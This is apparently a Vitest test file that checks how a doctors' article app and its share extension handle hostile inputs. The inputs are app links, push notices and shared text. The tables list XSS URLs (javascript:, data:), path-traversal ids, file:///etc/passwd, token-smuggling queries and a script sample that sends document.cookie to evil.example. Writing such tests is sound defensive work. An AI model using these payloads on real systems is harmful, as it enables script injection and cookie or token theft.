import { afterEach, describe, expect, it, vi } from 'vitest';
import { act, render, screen } from '@testing-library/react';
import { App } from '../App';
import { ServiceClient } from '../ServiceClient';
import { routeOfLink } from '../navigation/linkRoutes';
import { prepareClip, sendClip, type ShareClipServices } from '../../clipping/share_extension/ShareClip';
import { articleLink } from '../../clipping/share_extension/appLinks';
import { readClippedArticle } from '../../clipping/share_extension/clippedArticle';
import { Links, receiveAppLinks, startLinkFromSearch } from '../../platform/links';
import { pushClient } from '../../platform/push';
import { WebView } from '../../platform/webView';
import { count } from '../../testing/robustnessCounts';
import { testSecret } from '../../testing/secrets';
import { FAKE_BASE, fakeFetch } from './fakeService.testkit';
import { HTML_ERROR_PAGE } from './malformedReplies.testkit';
import { OPERATION_CASES, fillingActions, fullArticle } from './operationCases.testkit';

// Values that come into the app from outside (app links, push notices, the web view's address, what
// another app shares) chosen to do harm: script and data addresses, ids carrying a query, a path or an
// encoded slash, very long links, notices without payload, HTML where text belongs.

const TOKEN = testSecret('hostile');
/**
 * Long enough that the table expects null even where a usable id comes first, as in articles/5/
 * followed by 100 000 characters.
 */
const LONG = 100_000;

/** Each hostile link with the article id it may open (null: none). */
const LINKS: readonly [link: string, opens: string | null][] = [
  ['javascript:alert(document.cookie)', null],
  ['JaVaScRiPt:alert(1)//tavrel://tavrel/articles/1', '1'],
  [' \tjavascript:alert(1)', null],
  ['data:text/html,<script>alert(1)</script>', null],
  ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==/articles/2', '2'],
  ['vbscript:msgbox(1)', null],
  ['file:///etc/passwd', null],
  ['tavrel://tavrel/articles/12', '12'],
  ['tavrel://tavrel/articles/12/a-title', '12'],
  ['tavrel://tavrel/articles/12?token=steal&next=/doctors/profile', '12'],
  ['tavrel://tavrel/articles/12#javascript:alert(1)', '12'],
  ['tavrel://tavrel/articles/12?', '12'],
  ['tavrel://tavrel/articles/?id=12', null],
  ['tavrel://tavrel/articles/12%2F..%2F..%2Fdoctors%2Fprofile', null],
  ['tavrel://tavrel/articles/..%2Fdoctors%2Fprofile', null],
  ['tavrel://tavrel/articles/%2e%2e/doctors', null],
  ['tavrel://tavrel/articles/../doctors/profile', null],
  ['tavrel://tavrel/articles/1e3', null],
  ['tavrel://tavrel/articles/-1', null],
  ['tavrel://tavrel/articles/0x1F', null],
  ['tavrel://tavrel/articles/ 12', null],
  ['tavrel://tavrel/articles/１２', null],
  ['tavrel://tavrel/articles/12\u0000', null],
  ['tavrel://tavrel/articles/', null],
  ['tavrel://tavrel/doctors/../articles/7', '7'],
  ['https://evil.example/articles/13/steal', '13'],
  [`tavrel://tavrel/articles/${'9'.repeat(LONG)}`, null],
  [`tavrel://tavrel/articles/5/${'a'.repeat(LONG)}`, null],
  [`https://evil.example/${'a'.repeat(LONG)}`, null],
  ['<img src=x onerror=alert(1)>', null],
  ['', null],
];

/**
 * Values that are not strings. Two of them wrap text in an array or an object, so code that
 * converts its input to a string or looks inside it would be caught.
 */
const NOT_LINKS: readonly unknown[] = [null, undefined, 42, {}, ['tavrel://tavrel/articles/1'], { url: 'x' }];

const isWebAddress = (value: string) => /^https?:\/\/[^\s]+$/i.test(value);

describe('hostile links', () => {
  afterEach(() => {
    vi.restoreAllMocks();
    vi.unstubAllGlobals();
  });

  it('open an article only for a whole-number id, cut at the first "/", "?" or "#"', ({ task }) => {
    for (const [link, opens] of LINKS) {
      const route = routeOfLink(link);
      // A route to any other screen counts as null here, the same as no route at all; the mounted
      // tests below are the ones that would name such a screen.
      const id = route?.routeName === 'ArticleScreen' ? route.params.id : null;
      // The failure label is cut to 80 characters because some links are 100 000 characters long.
      expect(id, link.slice(0, 80)).toBe(opens);
    }
    for (const value of NOT_LINKS) expect(routeOfLink(value)).toBeNull();
    count(task.meta, 'hostile', LINKS.length + NOT_LINKS.length);
  });

  it('are never opened by the system opener nor loaded by the web view unless they are web pages', async ({
    task,
  }) => {
    // Replaces the real opener, so nothing leaves the test and every address handed to it is
    // recorded.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    // The running app takes app links at once.
    const stopReceiving = receiveAppLinks();
    for (const [link] of LINKS) {
      // Forgets the calls of the link before, so the loop below judges this link alone.
      open.mockClear();
      // The promise has to resolve to a boolean for every link, refused ones included; a rejection
      // fails the test.
      await expect(Links.openURL(link)).resolves.toEqual(expect.any(Boolean));
      // A link that opens nothing passes too. The rule is only that whatever does reach the opener
      // is a web address.
      for (const [opened] of open.mock.calls)
        expect(isWebAddress(String(opened)), link.slice(0, 80)).toBe(true);

      const view = render(<WebView source={{ uri: link }} />);
      const frame = view.container.querySelector('iframe');
      // A web address has to arrive in the frame unchanged. For anything else there must be no
      // frame at all, not merely one with an empty source.
      if (isWebAddress(link)) expect(frame?.getAttribute('src')).toBe(link);
      else expect(frame, link.slice(0, 80)).toBeNull();
      view.unmount();

      const start = startLinkFromSearch(`?link=${encodeURIComponent(link)}`);
      expect(start === null || start.startsWith('tavrel://')).toBe(true);
    }
    stopReceiving();
    // Three ways per link: the opener, the web view and the start link.
    count(task.meta, 'hostile', LINKS.length * 3);
  });

  it('never send the token to a path they changed', async ({ task }) => {
    const service = fakeFetch(() => ({
      label: 'ok',
      status: 200,
      type: 'application/json',
      body: '{}',
      unusable: false,
    }));
    vi.stubGlobal('fetch', service.fetch);
    const client = ServiceClient.create(FAKE_BASE, 30000);
    // The first part holds the ids that the link parser really lets through, repeats included;
    // links that open no article add nothing.
    const ids: unknown[] = [
      ...LINKS.map(([link]) => routeOfLink(link)).flatMap((route) =>
        route?.routeName === 'ArticleScreen' ? [route.params.id] : [],
      ),
      // Ids as a damaged record could carry them, straight to the client.
      '12?token=x',
      '12/../../doctors/profile',
      '..',
      '.',
      '%2e%2e',
      '',
      'a/b',
      '12#frag',
      '\ud800',
    ];
    // Each name has to match the operation the fake service recognises from the request, because
    // the two are compared below.
    const calls = [
      ['getArticle', (id: unknown) => client.getArticle(TOKEN, id as string)],
      ['clipArticle', (id: unknown) => client.clipArticle(TOKEN, id as string)],
      ['unclipArticle', (id: unknown) => client.unclipArticle(TOKEN, id as string)],
      ['updateHashtags', (id: unknown) => client.updateHashtags(TOKEN, id as string, '#x')],
      ['updateOpinion', (id: unknown) => client.updateOpinion(TOKEN, id as string, 'x')],
      ['deleteOpinion', (id: unknown) => client.deleteOpinion(TOKEN, id as string)],
      ['reportOpinion', (id: unknown) => client.reportOpinion(TOKEN, id as string, 'Spam', 'x')],
      ['clapOpinion', (id: unknown) => client.clapOpinion(TOKEN, id as string, 1)],
      ['getDoctor', (id: unknown) => client.getDoctor(TOKEN, id as string)],
      ['followDoctor', (id: unknown) => client.followDoctor(TOKEN, id as string)],
      ['unfollowDoctor', (id: unknown) => client.unfollowDoctor(TOKEN, id as string)],
    ] as const;
    for (const id of ids) {
      for (const [operation, send] of calls) {
        // Empties the array in place, since the fake service keeps adding to this same one.
        service.calls.length = 0;
        await send(id);
        for (const call of service.calls) {
          // The request reaches the operation it was made for, with the id as one path segment, or nothing is sent.
          expect(call.operation, `${operation} with ${String(id)}`).toBe(operation);
          // The base ends in a slash, so the rest reads "articles/<id>" and index 1 is the id. For
          // the id "12?token=x" an encoded request gives "12%3Ftoken%3Dx", which decodes back to
          // the id; an unencoded one would be cut at the "?" to "12" and fail the comparison.
          const segment = call.url.slice(FAKE_BASE.length).split('?')[0].split('/')[1];
          expect(decodeURIComponent(segment)).toBe(String(id));
        }
      }
    }
    count(task.meta, 'hostile', ids.length * calls.length);
  });

  it('the extension writes into the app links only ids it encodes as one segment', ({ task }) => {
    for (const id of ['12', '12/../doctors', '12?x=1', '%2F']) {
      const link = articleLink(id);
      // Only "12" is all digits and must come back as an article route. The others must give no
      // route: had "12?x=1" been written unencoded, the parser would cut it at the "?" and open
      // article 12.
      expect(routeOfLink(link)?.params).toEqual(/^\d+$/.test(id) ? { id, key: 'ArticlesScreen' } : undefined);
    }
    // Turning this id into a string would throw, because its toString is not a function. The
    // reader has to answer null instead.
    expect(readClippedArticle({ '1': { id: { toString: 'x' }, title: '<b>x</b>' } })).toBeNull();
    count(task.meta, 'hostile', 5);
  });
});

describe('hostile links reaching the mounted home screen', () => {
  // Each link runs in a fresh copy of the app's modules, as in a fresh run of the app: the page is opened
  // on it as its start link, then it comes as a link event, in an opened notice and in the stored notice
  // of a notice that came before the home screen. Every road opens what the table says and nothing else,
  // and the request the opened article makes names that article and no other path.
  afterEach(() => {
    // Each test here runs on fake timers, and freshHome writes the start link into the page
    // address; either would leak into the next test.
    vi.useRealTimers();
    vi.restoreAllMocks();
    vi.unstubAllGlobals();
    window.history.replaceState(null, '', '/');
  });

  /** The service answering every operation well, an article under any id. */
  const answers = (operation: string | null) => {
    // An operation the service does not know, or null, finds no sample and is answered with a 404.
    const sample = OPERATION_CASES.find((c) => c.operation === operation)?.sample;
    const body = operation === 'getArticle' ? { '12': fullArticle(12) } : (sample ?? 'No such operation');
    return {
      label: 'well formed',
      status: sample ? 200 : 404,
      type: 'application/json',
      body: JSON.stringify(body),
      unusable: false,
    };
  };

  // Builds one running home screen on new module copies and returns the handles to drive it. The
  // caller must have switched to fake timers first, because settling advances them. The order
  // matters: modules are reset, the address is set, modules are imported, the store is filled, and
  // only then is the screen rendered.
  async function freshHome(
    startLink: string | null,
    { notice, answer = answers }: { notice?: unknown; answer?: typeof answers } = {},
  ) {
    // Imports made after this get new copies, while the imports at the top of the file keep the
    // old ones. That is why the link and push objects used below come from the dynamic imports.
    vi.resetModules();
    window.history.replaceState(
      null,
      '',
      startLink === null ? '/' : `/?link=${encodeURIComponent(startLink)}`,
    );
    const [
      { StoreSetup },
      { ServiceClient: Client },
      { NavigationActions },
      DoctorsStore,
      { StoreNavigator },
    ] = await Promise.all([
      import('../StoreSetup'),
      import('../ServiceClient'),
      import('../navigation/NavState'),
      import('../DoctorsStore'),
      import('../navigation/StoreNavigator'),
    ]);
    const [{ ErrorBoundary }, { PlatformOverlays }, links, push, { Provider }, storage] = await Promise.all([
      import('../ErrorBoundary'),
      import('../../platform/PlatformOverlays'),
      import('../../platform/links'),
      import('../../platform/push'),
      import('react-redux'),
      import('../../testing/memoryStorage'),
    ]);
    // Fresh modules: their screens load again, as at the app's start.
    await (await import('../navigation/onDemand')).preloadEveryScreen();
    const service = fakeFetch(answer);
    vi.stubGlobal('fetch', service.fetch);
    const store = StoreSetup(
      storage.persistSettings(storage.memoryStorage(), { active: false }),
      Client.create(FAKE_BASE, 30000),
    );
    for (const action of fillingActions(TOKEN)) store.dispatch(action as never);
    // A notice that started the app, stored before the home screen exists.
    if (notice !== undefined) store.dispatch(DoctorsStore.default.setInitialNotification(notice as never));
    // Leaves the home screen as the bottom route, which the helper that reads the opened routes
    // relies on when it skips the first one.
    store.dispatch(NavigationActions.reset('HomeScreen'));
    // As the app root does, every opened notice is also stored.
    push.pushClient.addEventListener('opened', ({ notification }) =>
      store.dispatch(DoctorsStore.default.setInitialNotification(notification)),
    );
    const linkListeners: ((event: unknown) => void)[] = [];
    // Taken before the spy replaces the method; calling the method by name inside the spy would
    // call the spy again without end.
    const addListener = links.Links.addEventListener.bind(links.Links);
    // Has to be in place before the render, so that listeners added while mounting are caught.
    // They are still registered as usual.
    vi.spyOn(links.Links, 'addEventListener').mockImplementation((name, listener) => {
      linkListeners.push(listener as (event: unknown) => void);
      return addListener(name, listener);
    });
    const view = render(
      <Provider store={store}>
        <ErrorBoundary sender={{ device: { isEmulator: () => true } as never }}>
          <StoreNavigator />
          <PlatformOverlays />
        </ErrorBoundary>
      </Provider>,
    );
    const settle = () => act(() => vi.advanceTimersByTimeAsync(50));
    await settle();
    /** The routes above the home screen, each taken back off. */
    const opened = () => {
      // Copied before going back, since each step back changes the store. Reading therefore also
      // resets: with home and article 12 on the stack this returns ["12"] and leaves home alone,
      // ready for the next road. A route other than an article is returned by name, so an
      // unexpected screen shows up in the comparison.
      const above = store.getState().nav.routes.slice(1);
      for (const _ of above) act(() => void store.dispatch(NavigationActions.back()));
      return above.map((route) =>
        route.routeName === 'ArticleScreen' ? (route.params as { id: string }).id : route.routeName,
      );
    };
    return {
      service,
      view,
      settle,
      opened,
      // Calls the captured listeners directly, so an event of any shape can be delivered.
      sendEvent: (event: unknown) => act(() => linkListeners.forEach((listener) => listener(event))),
      openNotice: (notice: unknown) => act(() => push.pushClient.open(notice as never)),
      // Goes straight to the store without passing the push client, unlike an opened notice, which
      // reaches both.
      storeNotice: (notice: unknown) =>
        act(() => void store.dispatch(DoctorsStore.default.setInitialNotification(notice as never))),
      storedNotice: () => store.getState().doctors.notification,
      homeOnTop: () => store.getState().nav.routes.map((route) => route.routeName),
    };
  }

  const noticeOf = (url: unknown) => ({ payload: { additionalData: { url } } });

  // One case a link, each in its own time budget: a fresh copy of the app's modules for each is slow on a
  // busy machine, and a failure names its link.
  it.for(LINKS.map(([link, opens]) => [link.slice(0, 80), link, opens] as const))(
    'opens only what the table says, by every road, and asks only for that article: %s',
    { timeout: 30_000 },
    async ([, link, opens], { task }) => {
      vi.spyOn(console, 'warn').mockImplementation(() => undefined);
      vi.useFakeTimers();
      const expected = opens === null ? [] : [opens];
      const label = link.slice(0, 80);
      const home = await freshHome(link);
      // Only app links start the app on a link.
      expect(home.opened(), `start link ${label}`).toEqual(/^tavrel:/.test(link) ? expected : []);

      home.sendEvent({ url: link });
      await home.settle();
      expect(home.opened(), `link event ${label}`).toEqual(expected);

      home.openNotice(noticeOf(link));
      await home.settle();
      expect(home.opened(), `opened notice ${label}`).toEqual(expected);
      expect(home.storedNotice(), `opened notice ${label}`).toBeNull();

      home.storeNotice(noticeOf(link));
      await home.settle();
      expect(home.opened(), `stored notice ${label}`).toEqual(expected);
      expect(home.storedNotice(), `stored notice ${label}`).toBeNull();

      expect(screen.queryByText('Something went wrong.'), label).toBeNull();
      for (const call of home.service.calls) {
        expect(call.operation, `${label}: ${call.url.slice(0, 80)}`).not.toBeNull();
        if (call.operation === 'getArticle') {
          const segments = call.url.slice(FAKE_BASE.length).split('?')[0].split('/');
          expect(segments, label).toEqual(['articles', opens]);
        }
      }
      home.view.unmount();
      count(task.meta, 'hostile', 4);
    },
  );

  it('opens nothing for values that are no link at all, as events, in notices and stored', async ({
    task,
  }) => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    vi.useFakeTimers();
    let tried = 0;
    const home = await freshHome(null);
    for (const value of NOT_LINKS) {
      home.sendEvent(value);
      home.sendEvent({ url: value });
      home.openNotice(noticeOf(value));
      home.storeNotice(noticeOf(value));
      await home.settle();
      expect(home.opened(), String(value)).toEqual([]);
      expect(home.storedNotice()).toBeNull();
      tried += 4;
    }
    expect(screen.queryByText('Something went wrong.')).toBeNull();
    count(task.meta, 'hostile', tried);
  }, 60_000);

  // Each row arrives as a single tuple, with the test context as the second argument. A null body
  // stands for the normal feed answer.
  it.for([
    ['a feed page', null],
    ['a server error page', HTML_ERROR_PAGE],
    ['an empty 200', ''],
  ] as const)(
    'the notice that started the app opens its article once the first feed answer is in: %s',
    async ([, feedBody], { task }) => {
      vi.useFakeTimers();
      const home = await freshHome(null, {
        notice: noticeOf('tavrel://tavrel/articles/12?token=steal'),
        // Only the feed is broken, with status 200 for the empty body and 500 for the error page.
        // The article request is still answered well, so the notice must open its article even
        // though the feed failed.
        answer: (operation) =>
          operation === 'getTopFeed' && feedBody !== null
            ? {
                label: 'broken',
                status: feedBody === '' ? 200 : 500,
                type: 'text/html',
                body: feedBody,
                unusable: true,
              }
            : answers(operation),
      });
      expect(home.opened()).toEqual(['12']);
      expect(home.storedNotice()).toBeNull();
      expect(screen.queryByText('Something went wrong.')).toBeNull();
      count(task.meta, 'hostile');
    },
  );
});

describe('hostile shared input reaching the share-sheet extension', () => {
  afterEach(() => vi.restoreAllMocks());

  // Besides the links, texts in which a web address sits among markup, script or punctuation, so
  // the extension has to pick the address out or refuse the whole.
  const SHARED: readonly string[] = [
    ...LINKS.map(([link]) => link),
    '<html><body><script>fetch("https://evil.example/?c="+document.cookie)</script>https://news.example/a</body></html>',
    '<a href="javascript:alert(1)">https://news.example/b</a>',
    'Read this: https://news.example/c?utm=1). And this javascript:alert(1)',
    `https://news.example/${'x'.repeat(LONG)}`,
    'https://news.example/d\n<script>',
  ];

  it('posts only web addresses, only to the service, and never names the token in a notice', async ({
    task,
  }) => {
    const requests: { url: string; body: string }[] = [];
    for (const value of SHARED) {
      const services: ShareClipServices = {
        host: {
          data: async () => ({ type: 'text', value }),
          close: () => undefined,
          openURL: async () => true,
        },
        appGroup: {
          getItem: async () => ({ token: TOKEN }) as never,
          setItem: async () => undefined,
          removeItem: async () => undefined,
        } as never,
        appGroupId: 'group.test',
        http: {
          // Records every request before answering, for the checks after the loop. Failure notices
          // and clips share this one function and are told apart by the end of the address.
          request: async (url, init) => {
            requests.push({ url, body: String(init.body) });
            if (url.endsWith('/notices')) return new Response('{}');
            return new Response(JSON.stringify({ '3': { id: 3, title: value.slice(0, 200) } }), {
              status: 200,
            });
          },
        },
        baseUrl: FAKE_BASE,
        notices: { endpoint: 'https://reports.test/notices', device: { isEmulator: () => false } as never },
      };
      // As if the doctor confirmed every clip the extension offered.
      const start = await prepareClip(services);
      // When there is nothing to confirm, the preparation already carries the final result, so
      // either way a message must come out.
      const result = start.kind === 'confirm' ? await sendClip(services, start.clip) : start.result;
      expect(typeof result.message).toBe('string');
    }
    for (const request of requests) {
      if (request.url.endsWith('/notices')) {
        // Notices go to a different host from the service, so their body must not contain the
        // token.
        expect(request.body.includes(TOKEN)).toBe(false);
        continue;
      }
      // Compared whole, so that nothing from the shared text can add to the path or query; the
      // address may appear only in the body.
      expect(request.url).toBe(`${FAKE_BASE}articles`);
      const { url } = JSON.parse(request.body) as { url: string };
      expect(isWebAddress(url), url.slice(0, 80)).toBe(true);
    }
    count(task.meta, 'hostile', SHARED.length);
  });
});

describe('hostile push notices reaching the app root', () => {
  afterEach(() => vi.useRealTimers());

  // The shape breaks off one level deeper at a time, from an empty notice down to a url of the
  // wrong kind. After that come bad links, one link that names an article, and notices that are
  // not objects.
  const NOTICES: readonly unknown[] = [
    {},
    { payload: null },
    { payload: {} },
    { payload: { additionalData: null } },
    { payload: { additionalData: { url: null } } },
    { payload: { additionalData: { url: 42 } } },
    { payload: { additionalData: { url: 'javascript:alert(1)' } } },
    { payload: { additionalData: { url: `tavrel://tavrel/articles/${'1'.repeat(LONG)}` } } },
    { payload: { additionalData: { url: 'tavrel://tavrel/articles/12?token=steal' } } },
    { payload: 'text' },
    null,
    'a notice as text',
  ];

  it('are kept or dropped without drawing the failure screen', async ({ task }) => {
    vi.useFakeTimers();
    // Uses the modules imported at the top, so the push client imported there is the one this app
    // listens to.
    render(<App />);
    await act(() => vi.advanceTimersByTimeAsync(1500));
    // All notices go to the same mounted app, so whatever one leaves behind is still there when
    // the next arrives.
    for (const notice of NOTICES) {
      act(() => pushClient.open(notice as never));
      await act(() => vi.advanceTimersByTimeAsync(50));
      expect(screen.queryByText('Something went wrong.')).toBeNull();
    }
    count(task.meta, 'hostile', NOTICES.length);
  });
});
